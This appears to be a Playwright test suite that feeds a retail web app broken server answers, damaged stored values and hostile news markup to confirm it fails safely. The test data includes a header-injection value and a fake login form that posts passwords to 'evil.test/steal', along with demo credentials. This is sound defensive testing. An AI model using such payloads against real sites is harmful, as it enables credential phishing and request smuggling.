/*
 * Drives the app in a browser against a running demo platform and puts bad input in its way:
 * broken answers, damaged local storage, an unknown order and a news item full of styling and form
 * markup. The first suite crosses the ENDPOINTS table with the FAULTS table, so three requests and
 * six faults give eighteen journeys. Each of them seeds storage, installs its route once start-up
 * is over, runs the customer's steps and compares storage afterwards. The journeys share the
 * platform and browser held in world, so each closes its own context, and the one that writes to
 * the database removes its row again.
 */
import assert from 'node:assert/strict';
import { describe, it } from 'node:test';
import Database from 'better-sqlite3';
import type { Page, Route } from 'playwright-core';
import { databaseFileIn } from '../demo-platform/src/database';
import { openCatalogue } from './catalogue-steps';
import { expectAccessible, journeys, openApp, SIDE_BY_SIDE, splashGone } from './support';

const world = journeys();

/**
 * All six faults must end in this one text, whether the answer was a 502, unreadable or never
 * came.
 */
const UNREACHABLE = 'Não foi possível contactar o servidor. Tente novamente.';
// Short, so that the unanswered request gives up soon (the shipped limit is longer), yet long enough for start-up's own
// requests on a machine running many journeys at once.
const TIME_LIMIT_MS = 4000;

/** What a request may meet on its way: a broken proxy, a half-deployed platform, a dead network. */
const FAULTS: [string, (route: Route) => Promise<void> | void][] = [
  ['an HTTP error without an envelope', (route) => route.fulfill({ status: 502, contentType: 'text/html', body: '<html><body><h1>502 Bad Gateway</h1></body></html>' })],
  ['a body that is not JSON', (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<!doctype html><p>Em manutenção</p>' })],
  ['an empty body', (route) => route.fulfill({ status: 200, contentType: 'application/json', body: '' })],
  ['JSON of the wrong shape', (route) => route.fulfill({ status: 200, contentType: 'application/json', body: '[{"auth_key":"x","id":1}]' })],
  ['a success whose data has the wrong shape', (route) => route.fulfill({ status: 200, contentType: 'application/json', body: '{"code":200,"message":"OK","data":{"unexpected":true}}' })],
  // Held until the page has gone: the app's time limit must end the wait.
  ['no answer', () => undefined],
];

/**
 * Kept as serialised text because storage is compared as strings after the fault: an app that
 * rewrote the same cart with its keys in another order would fail the check.
 */
const CART = JSON.stringify([{ product_id: 1, quantity: 2, version: '', pack: '', eye: '' }]);
const CARDS = JSON.stringify([{ id: 5, card_number: '2100000001', type: 'Cashback', value: 12.5 }]);

/**
 * One request that blocks the screen. The path is a glob handed to page.route, and signedIn
 * decides whether a real key from the platform is stored before the app opens.
 */
interface Endpoint {
  name: string;
  path: string;
  signedIn: boolean;
  /** The customer's steps up to the request that blocks the screen. */
  reach(page: Page): Promise<void>;
}

const ENDPOINTS: Endpoint[] = [
  {
    name: 'signing in',
    path: '**/api/customer/login',
    signedIn: false,
    // The fault answers in place of the platform, so these valid details never lead to a sign-in
    // and activeUser must still be empty afterwards.
    reach: async (page) => {
      await page.locator('#btn-profile').click();
      await page.fill('#login-email', 'cliente@demo.pt');
      await page.fill('#login-password', 'demo1234');
      await page.locator('#btn-login').click();
    },
  },
  {
    name: 'a category listing',
    path: '**/api/product/filtercategory**',
    signedIn: false,
    // The route is already in place when these steps run. Opening the catalogue must therefore not
    // ask for a listing itself, or the count of one faulted request would be exceeded before the
    // tile is clicked.
    reach: async (page) => {
      await openCatalogue(page);
      await page.locator('.category-tile', { hasText: 'Armações' }).click();
    },
  },
  {
    name: 'the loyalty cards',
    path: '**/api/customer/loyaltycards',
    signedIn: true,
    reach: async (page) => {
      await page.locator('#btn-profile').click();
    },
  },
];

/**
 * Signs in from the test process, not through a page, so no page route can touch the exchange. If
 * the answer carries no data object, reading auth_key throws and the test stops here instead of
 * running with a useless key.
 */
async function signInKey(): Promise<string> {
  const answer = await fetch(`${world.platform.url}/api/customer/login`, {
    method: 'POST',
    headers: { 'content-type': 'application/json' },
    body: JSON.stringify({ email: 'cliente@demo.pt', password: 'demo1234', merchant_id: 21 }),
  });
  return ((await answer.json()) as { data: { auth_key: string } }).data.auth_key;
}

const KEPT = ['activeUser', 'cart', 'cards', 'language'] as const;

describe('requests that block the screen, under faults', SIDE_BY_SIDE, () => {
  for (const endpoint of ENDPOINTS) {
    for (const [fault, answer] of FAULTS) {
      it(`${endpoint.name} meeting ${fault}: the overlay goes, the customer is told, nothing stored is lost`, async () => {
        // A signed-out journey stores an empty key rather than none, so the later comparison
        // expects an empty string and not null. Storing the language as pt goes with the
        // Portuguese toast and tile texts the steps look for.
        const stored: Record<string, string> = { cart: CART, cards: CARDS, language: 'pt', activeUser: endpoint.signedIn ? await signInKey() : '' };
        const page = await openApp(world.browser, world.platform, { stored, settings: { requestTimeoutMs: TIME_LIMIT_MS } });
        await splashGone(page);
        let faulted = 0;
        // Installed only after the splash has gone: requests made before that reach the platform
        // untouched, and the counter covers just what the customer's steps cause.
        await page.route(endpoint.path, (route) => {
          faulted += 1;
          return answer(route);
        });

        await endpoint.reach(page);
        // For the unanswered request this text can come only after the app's own limit of 4000 ms
        // has run out; the other faults are answered at once.
        await page.locator('.toast-alert', { hasText: UNREACHABLE }).waitFor();

        await page.waitForSelector('#loading', { state: 'hidden' });
        // Exactly one, so a silent second attempt by the app would fail the test, as would steps
        // that never reached the request.
        assert.equal(faulted, 1);
        // The callback runs inside the page and cannot see KEPT, so the keys travel as an
        // argument, copied into a plain array because KEPT is readonly. Both sides of the
        // comparison follow the order of KEPT, and a removed key shows up as null.
        const after = await page.evaluate((keys) => keys.map((key) => localStorage.getItem(key)), [...KEPT]);
        assert.deepEqual(after, KEPT.map((key) => stored[key]));
        // The bottom menu answers again: another screen opens.
        await page.locator('#btn-stores').click();
        await page.locator('#main-content-stores').waitFor();
        await page.context().close();
      });
    }
  }
});

describe('what the device and the platform may hand the app', () => {
  // Each damaged value is stored both as key and as language, which travel in the authorization
  // and accept-language headers. Browsers refuse a header value with a line break inside it or a
  // character beyond Latin-1, so sending either of the first two would make the request itself
  // throw.
  for (const [damage, bad] of [
    ['a line break', 'key\r\nX-Injected: 1'],
    ['an emoji', 'chave-😀'],
    ['2 million characters', 'k'.repeat(2_000_000)],
  ] as const) it(`a stored sign-in key and language with ${damage} are dropped: the app starts signed out, in Portuguese`, async () => {
    const page = await openApp(world.browser, world.platform, { stored: { activeUser: bad, activeUserName: 'Maria', language: bad, cart: CART } });
    const sent: Record<string, string>[] = [];
    page.on('request', (request) => {
      if (request.url().includes('/api/')) sent.push(request.headers());
    });
    await splashGone(page);
    await page.locator('.feed-card').first().waitFor();
    await page.locator('#btn-profile').click();
    await page.locator('#card-profile-login').waitFor();

    // The name Maria is undamaged but goes together with the key it belonged to, while the cart
    // has to survive unchanged.
    const kept = await page.evaluate(() => ['activeUser', 'activeUserName', 'language', 'cart'].map((key) => localStorage.getItem(key)));
    // Dropped, then chosen again by start-up: the merchant's first language.
    assert.deepEqual(kept, ['', '', 'pt', CART]);
    assert.ok(sent.length > 0);
    // Each request is reduced to its key and language, with none for a missing key. A set holding
    // only "none pt" shows that every recorded request went out signed out and in Portuguese.
    assert.deepEqual(new Set(sent.map((headers) => `${headers['authorization'] ?? 'none'} ${headers['accept-language'] ?? ''}`)), new Set(['none pt']));
    assert.equal(await page.locator('#header-title').textContent(), '');
    await page.context().close();
  });

  it('a card return with an order the platform does not know shows its status and loads the app as usual', async () => {
    const stored = { activeUser: await signInKey(), activeUserName: 'Maria Silva', activeUserEmail: 'cliente@demo.pt' };
    // Puts the same question to the platform directly, so the dialog is compared with the
    // platform's own message and not with a copy of its wording. The payment_id here is the
    // checkout_id in the page's address below.
    const asked = await fetch(`${world.platform.url}/api/payment/status`, {
      method: 'POST',
      headers: { 'content-type': 'application/json', authorization: stored.activeUser },
      body: JSON.stringify({ order_id: 999999, payment_id: 'inventado' }),
    });
    const { message: told } = (await asked.json()) as { message: string };
    const page = await openApp(world.browser, world.platform, { stored, search: '?order_id=999999&checkout_id=inventado' });
    const message = page.locator('#dialog .dialog-message');
    await message.waitFor();
    assert.equal(await message.textContent(), told);
    await expectAccessible(page, 'payment status of an unknown order');
    await page.locator('.dialog-button').click();
    // The first load ran behind the profile: the feed holds its news before anyone opens it.
    await page.locator('#main-content-feed .feed-card').first().waitFor({ state: 'attached' });
    await page.context().close();
  });

  it('a news item with a style block and a form changes nothing of the page and asks nothing', async () => {
    const db = new Database(databaseFileIn(world.platform.dataDir));
    // One above the merchant's highest position, so 7 would give 8. With no news at all MAX yields
    // NULL, and so does the sum.
    const top = db.prepare('SELECT MAX(position) + 1 FROM news WHERE merchant_id = 21').pluck().get() as number;
    // A mix of markup that must survive, the bold text and the colour, and markup that must not:
    // the fixed position, the style block and the form with its controls.
    const content = '<p><b>Saldos</b> de <span style="color: #b00; position: fixed; inset: 0">verão</span></p>'
      + '<style>#bottom-menu { display: none } body { background: red }</style>'
      + '<form action="https://evil.test/steal" method="post"><label>Password <input type="password" name="p"></label><button>Entrar</button></form>';
    const id = db.prepare("INSERT INTO news (merchant_id, title, subtitle, content, position) VALUES (21, 'Saldos', '', ?, ?)").run(content, top).lastInsertRowid;
    // The other journeys read the same database, so the row is deleted even when an assertion
    // fails.
    try {
      const page = await openApp(world.browser, world.platform);
      await splashGone(page);
      const card = page.locator(`#feed-${id}`);
      await card.waitFor();
      const seen = await card.locator('.feed-content').evaluate((element) => ({
        controls: element.querySelectorAll('style, form, input, button, label').length,
        bold: element.querySelector('b')?.textContent,
        colour: element.querySelector('span')?.style.color,
        position: element.querySelector('span')?.style.position,
      }));
      // The short colour #b00 stands for #bb0000, and hexadecimal bb is 187. The position comes
      // back empty because only that declaration was taken out of the span's style.
      assert.deepEqual(seen, { controls: 0, bold: 'Saldos', colour: 'rgb(187, 0, 0)', position: '' });
      // These two look for the effects of the style block itself: had it been applied, the menu
      // would be gone and the body red.
      assert.equal(await page.locator('#bottom-menu').isVisible(), true);
      assert.notEqual(await page.evaluate(() => getComputedStyle(document.body).backgroundColor), 'rgb(255, 0, 0)');
      await page.context().close();
    } finally {
      db.prepare('DELETE FROM news WHERE id = ?').run(id);
      db.close();
    }
  });
});
